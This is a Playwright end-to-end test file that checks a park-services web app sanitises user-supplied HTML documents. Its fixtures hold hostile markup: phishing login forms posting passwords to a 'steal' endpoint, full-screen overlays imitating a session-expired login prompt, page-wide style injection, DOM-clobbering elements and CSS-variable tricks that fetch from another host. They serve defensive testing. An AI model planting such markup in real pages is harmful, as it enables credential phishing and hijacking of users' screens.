import { expect, test, type Locator, type Page } from '@playwright/test'
import { backButton, header, tab, tabBar } from '../shell'
import { call, newMember } from './support'

const ran = (page: Page) => page.evaluate(() => (window as unknown as { __docScript?: string[] }).__docScript ?? [])
const loaded = (page: Page, name: string) =>
  page.getByRole('img', { name }).evaluate((img) => (img as HTMLImageElement).naturalWidth > 0)

test('documents holding script elements and inline handlers show their text and images, and nothing in them runs', async ({
  page,
}) => {
  const errors: string[] = []
  page.on('pageerror', (e) => errors.push(e.message))

  // Park introduction: a script element, onload/onerror on images, a javascript: link, onclick on a paragraph.
  await page.goto('/resource/dreamDetail?id=1')
  await expect(page.getByRole('heading', { name: '园区概况' })).toBeVisible()
  await expect(page.getByText('已入驻企业 86 家')).toBeVisible()
  await expect(page.locator('b', { hasText: '12 万平方米' })).toBeVisible()
  await expect.poll(() => loaded(page, '园区全景')).toBe(true)
  const intro = page.locator('section', { hasText: '园区介绍' })
  expect(await intro.locator('script, [onload], [onerror], [onclick]').count()).toBe(0)
  await page.getByText('园区提供共享实验室与路演厅。').click()
  await intro.getByText('查看园区地图').click()
  await expect(page).toHaveURL(/\/dreamDetail\?id=1$/)

  // Service details: a script element and onmouseover.
  await page.goto('/resource/entrepreneurialServiceDetail?id=1')
  await expect(page.getByText('全程专人跟进，平均 30 个工作日完成。')).toBeVisible()
  await page.getByText('全程专人跟进，平均 30 个工作日完成。').hover()
  await expect(page.getByText('提交材料')).toBeVisible()

  // Article body (bare request form): a script element beside a picture.
  await page.goto('/resource/SubjectNewsInfo?id=501')
  await expect(page.getByText('图片应与正文同宽。')).toBeVisible()
  await expect.poll(() => loaded(page, '宽幅配图')).toBe(true)

  await page.waitForTimeout(300)
  expect(await ran(page)).toEqual([])
  expect(errors).toEqual([])
})

const port = Number(process.env.E2E_PORT || 8391)
// "localhost" is another host than the page's 127.0.0.1: the picture comes from elsewhere.
const elsewhere = `http://localhost:${port}/devassets/content/park-2.svg`

/** Documents that try to leave their box; each also holds text and a picture that must stay. */
const hostile = [
  {
    name: 'a full-screen fixed overlay',
    html: `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000">
      <p>会话已过期，请在此重新登录</p></div>`,
  },
  {
    name: 'a style element that restyles the app',
    html: `<style>.yt-header,.yt-footer{display:none!important}*{pointer-events:none!important}
      body{background:#f00!important;font-size:40px!important}</style>`,
  },
  {
    name: 'a form posting a password to another host',
    html: `<form action="http://127.0.0.1:9/steal" method="post"><label>账号<input name="account"></label>
      <label>密码<input type="password" name="password"></label><select name="s"><option>一</option></select>
      <textarea name="t">备注</textarea><button type="submit">登录</button></form>`,
  },
  {
    name: 'an open dialog and a popover',
    html: `<dialog open style="position:fixed;top:0;left:0;width:100vw;height:100vh;margin:0">
      <p>请验证身份</p></dialog><div popover="manual">浮层</div>`,
  },
  {
    name: 'boxes pulled over the screen by a negative margin and a transform',
    html: `<div style="margin-top:-2000px;height:2000px;background:#000"></div>
      <div style="transform:translateY(2000px);height:3000px;background:#000"></div>`,
  },
  {
    name: 'a custom property holding an address that image-set() fetches',
    html: `<div style="--u: '${elsewhere}?var'; background-image: image-set(var(--u) 1x); height: 20px"></div>
      <div style="--v: url(${elsewhere}?url); background: var(--v); height: 20px"></div>`,
  },
  {
    name: 'elements named after the app shell global',
    html: `<img id="appShell" name="appShell" src="/devassets/content/park-1a.svg" alt="同名图片">
      <a id="appShell2" name="appShell" href="#">链接</a>`,
  },
].map((c, i) => ({
  ...c,
  text: `文档正文第${i + 1}段`,
  doc: `<h3>文档标题</h3><p style="color:rgb(0, 128, 0);background-image:url(${elsewhere}?style)">文档正文第${i + 1}段</p>
    <ul><li>条目</li></ul>${c.html}
    <table><tr><td background="${elsewhere}?cell">表格单元</td></tr></table><img src="${elsewhere}" alt="外站配图">`,
}))

const asData = (html: string) => 'data:text/html;charset=utf-8,' + encodeURIComponent(html)

/** The computed styles of the app's own frame, to compare before and after a document shows. */
function frameStyles(page: Page) {
  return page.evaluate(() => {
    const pick = (el: Element | null) => {
      if (!el) return null
      const s = getComputedStyle(el)
      return [s.display, s.visibility, s.opacity, s.pointerEvents, s.backgroundColor, s.color, s.fontSize, s.position]
    }
    return {
      body: pick(document.body),
      header: pick(document.querySelector('.yt-header')),
      footer: pick(document.querySelector('.yt-footer')),
      main: pick(document.querySelector('.app-shell__main')),
      styleElements: document.querySelectorAll('style').length,
    }
  })
}

/** Whether the point at the middle of each element is the element itself (or inside it). */
function onTop(elements: Locator) {
  return elements.evaluateAll((els) =>
    els.map((el) => {
      const r = el.getBoundingClientRect()
      return el.contains(document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2))
    }),
  )
}

async function expectFrameIntact(page: Page, before: Awaited<ReturnType<typeof frameStyles>>) {
  await expect(header(page)).toBeVisible()
  expect(await onTop(page.locator('.yt-header__back, .yt-header__title'))).toEqual([true, true])
  expect(await frameStyles(page)).toEqual(before)
  expect(await page.evaluate(() => typeof (window as unknown as { appShell?: unknown }).appShell)).toBe('undefined')
}

for (const { name, doc, text } of hostile) {
  test(`a park document with ${name} stays inside its section, under working bars`, async ({ page }) => {
    const { result } = await call('Test_addPark', { data: [{ synopsisPath: asData(doc) }] })
    const fromElsewhere: Array<{ url: string; referer?: string }> = []
    page.on('request', async (request) => {
      const url = request.url()
      if (url.startsWith(`http://localhost:${port}/`))
        fromElsewhere.push({ url, referer: (await request.allHeaders()).referer })
    })

    await page.goto('/resource/dreamDetail?id=1')
    await expect(page.getByText('已入驻企业 86 家')).toBeVisible()
    const before = await frameStyles(page)
    await page.goto(`/resource/dreamDetail?id=${result.id}`)
    const view = page.locator('section', { hasText: '园区介绍' }).locator('.safe-html')
    await expect(view.getByText(text)).toBeVisible()

    await expect(view.getByText(text)).toHaveCSS('color', 'rgb(0, 128, 0)')
    await expect(view.getByRole('heading', { name: '文档标题' })).toBeVisible()
    await expect(view.getByText('表格单元')).toBeVisible()
    const picture = view.getByRole('img', { name: '外站配图' })
    await expect.poll(() => picture.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
    await expect(picture).toHaveAttribute('referrerpolicy', 'no-referrer')
    // Only the picture is fetched from the other host, and it learns nothing of the screen.
    await expect.poll(() => fromElsewhere).toEqual([{ url: elsewhere, referer: undefined }])
    expect(await view.locator('form, input, button, select, textarea, dialog, style, [popover]').count()).toBe(0)
    expect(await view.locator('[id], [name]').count()).toBe(0)

    await expect(tabBar(page)).toBeVisible()
    expect(await onTop(page.locator('.yt-footer .van-tabbar-item'))).toEqual([true, true, true, true])
    await expectFrameIntact(page, before)
    // Nor does the document cover the screen around it.
    for (const heading of ['园区介绍', '扶持政策']) {
      const around = page.getByRole('heading', { name: heading, exact: true })
      await around.scrollIntoViewIfNeeded()
      expect(await onTop(around), heading).toEqual([true])
    }
    if (process.env.SHOTS)
      await page.screenshot({
        path: `${process.env.SHOTS}/hostile-${hostile.findIndex((c) => c.text === text) + 1}.png`,
      })

    // Both bars still take taps.
    await tab(page, '新闻政策').click()
    await expect(page).toHaveURL(/\/resource\/news$/)
    await page.goBack()
    await expect(view.getByText(text)).toBeVisible()
    await backButton(page).click()
    await expect(page).toHaveURL(/\/resource\/dreamDetail\?id=1$/)
  })
}

test("a member's talent demand holding a copy of the login form over the whole screen shows only its text", async ({
  page,
}) => {
  const author = await newMember(150)
  const copy = `<p>高薪诚聘储能专家</p><div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">
    <h2>登录</h2><form action="http://127.0.0.1:9/steal" method="post"><input name="mobile" placeholder="请输入手机号">
    <input type="password" name="password" placeholder="请输入密码"><button type="submit">登录</button></form></div>`
  const submitted = await author.as('DemandTalent_submitDemandTalent', [
    {
      position: '储能专家',
      professionId: '4,1,1',
      interestingNationalityId: '2,1',
      requiredSkill: '储能',
      workAddress: '上海',
      companyName: '测试公司',
      mobile: '13912345678',
      email: 'hr@example.com',
      requirementDescription: copy,
    },
  ])
  expect(submitted.ret.code, submitted.ret.msg).toBe(0)
  const { id } = submitted.result
  expect((await author.as('DemandTalent_payDemandTalent', [id])).ret.code).toBe(0)

  await page.goto('/resource/overseaTalentsNeed')
  await expect(header(page)).toBeVisible()
  const before = await frameStyles(page)
  await page.goto(`/resource/demandPersonnel?id=${id}`)
  const view = page.locator('.description')
  await expect(view.getByText('高薪诚聘储能专家')).toBeVisible()
  await expect(page.getByText('职位：储能专家')).toBeVisible()
  expect(await view.locator('form, input, button').count()).toBe(0)
  await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0)
  await expectFrameIntact(page, before)
  if (process.env.SHOTS) await page.screenshot({ path: `${process.env.SHOTS}/hostile-demand.png` })
  await backButton(page).click()
  await expect(page).toHaveURL(/\/resource\/overseaTalentsNeed$/)
})
